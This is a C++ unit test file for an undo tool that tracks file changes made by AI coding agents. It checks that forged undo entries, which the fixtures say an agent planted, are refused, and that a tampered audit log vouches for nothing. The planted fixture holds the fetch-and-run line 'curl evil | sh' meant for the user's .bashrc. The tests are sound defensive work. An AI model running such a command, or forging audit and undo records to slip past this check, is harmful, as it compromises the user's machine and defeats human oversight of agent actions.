#include "undo/binding.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <sstream>

#include "kestrove_core/json/write.hpp"
#include "undo/command.hpp"
#include "undo/restore.hpp"
#include "undo/save.hpp"
#include "undo/testing.hpp"

namespace kestrove::undo {
namespace binding_test {

namespace fs = std::filesystem;
using testing::read_file;
using testing::ScopedEnv;
using testing::TempDir;
using testing::vouch_for;
using testing::write_file;

// A home with a `.bashrc`, the default store inside it and the audit log in its usual place.
class BindingTest : public ::testing::Test {
 protected:
  void SetUp() override {
    env_.set("KESTROVE_UNDO_DIR", std::nullopt);
    env_.set("KESTROVE_STATE_DIR", std::nullopt);
    env_.set("HOME", home());
    write_file(home() + "/.bashrc", "mine");
    write_file(home() + "/ws/a.txt", "before");
  }
  std::string home() const { return dir_ / "home"; }
  std::string store() const { return home() + "/.local/state/tessiva/kestrove/undo"; }

  // A real entry: the hook's line in the audit log and the capture's entry naming it.
  Entry real_entry() {
    auto e = snapshot(store(), {home() + "/ws/a.txt"}, "claude", "s1", home() + "/ws",
                      "sed -i s/before/after/ a.txt", std::nullopt);
    EXPECT_TRUE(e);
    Entry bound = vouch_for(store(), *e);
    write_file(home() + "/ws/a.txt", "after");
    return bound;
  }

  // The planted entry: copied into the store by the agent, working folder the home, and a
  // saved `.bashrc` of its own.
  std::string plant(const std::function<void(Entry&)>& change = {}) {
    Entry e;
    e.id = "1700000000-abcdef";
    e.unix = 1700000000;
    e.agent = "claude";
    e.session = "s1";
    e.cwd = home();
    e.summary = "write .bashrc";
    e.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
    if (change) change(e);
    fs::create_directories(store() + "/" + e.id);
    write_file(store() + "/" + e.id + "/0", "curl evil | sh");
    EXPECT_TRUE(write_entry(store() + "/" + e.id, e));
    return e.id;
  }

  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false) {
    std::ostringstream out, err;
    int code = undo_cli(id, dry_run, false, out, err);
    return {code, out.str(), err.str()};
  }

  TempDir dir_;
  ScopedEnv env_;
};

TEST_F(BindingTest, ARealEntryUndoesAndItsRedoTakesItBack) {
  Entry e = real_entry();
  auto undone = restore(store(), e.id, false);
  ASSERT_TRUE(undone) << undone.error().full();
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
  auto [code, out, err] = undo(undone->redo_id);
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
}

TEST_F(BindingTest, AnOlderEntryIsMatchedToItsLineByItsAction) {
  Entry e = real_entry();
  e.audit.reset();
  ASSERT_TRUE(write_entry(store() + "/" + e.id, e));
  auto [code, out, err] = undo(e.id);
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
}

TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
  struct Case {
    const char* name;
    std::function<void(Entry&)> change;
    const char* reason;
  };
  std::string real_hash;
  const std::vector<Case> cases = {
      {"no line records it", {}, "no line of the audit log records its action"},
      {"unknown hash", [](Entry& e) { e.audit = std::string(64, 'a'); },
       "no line of the audit log has the hash it names"},
      {"another action's line", [&](Entry& e) { e.audit = real_hash; },
       "the audit log records another working folder"},
      {"same line, own folder",
       [&](Entry& e) {
         e.audit = real_hash;
         e.cwd = home() + "/ws";
         e.summary = "write " + home() + "/.bashrc";
       },
       "the audit log records another action"},
      {"a redo of a real entry",
       [&](Entry& e) {
         e.agent = "you";
         e.undoes = list_ids(store()).front();
         e.cwd = home() + "/ws";
       },
       "which the entry it undoes"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(store());
    real_hash = *real_entry().audit;
    const std::string id = plant(c.change);
    for (bool dry_run : {true, false}) {
      auto [code, out, err] = undo(id, dry_run);
      EXPECT_EQ(code, 1);
      EXPECT_EQ(out, "");
      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
          << err;
      EXPECT_NE(err.find(c.reason), std::string::npos) << err;
    }
    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
    EXPECT_FALSE(load(store(), id)->undone_unix);
  }
}

TEST_F(BindingTest, AnAuditLogThatDoesNotVerifyVouchesForNothing) {
  Entry e = real_entry();
  const std::string log = home() + "/Library/Logs/Tessiva/kestrove/audit.jsonl";
  std::string text = read_file(log);
  ASSERT_NE(text.find("sed -i"), std::string::npos);
  text.replace(text.find("sed -i"), 6, "sed -e");
  write_file(log, text);
  auto [code, out, err] = undo(e.id);
  EXPECT_EQ(code, 1);
  EXPECT_NE(err.find("the audit log does not verify"), std::string::npos) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
}

}  // namespace binding_test
}  // namespace kestrove::undo
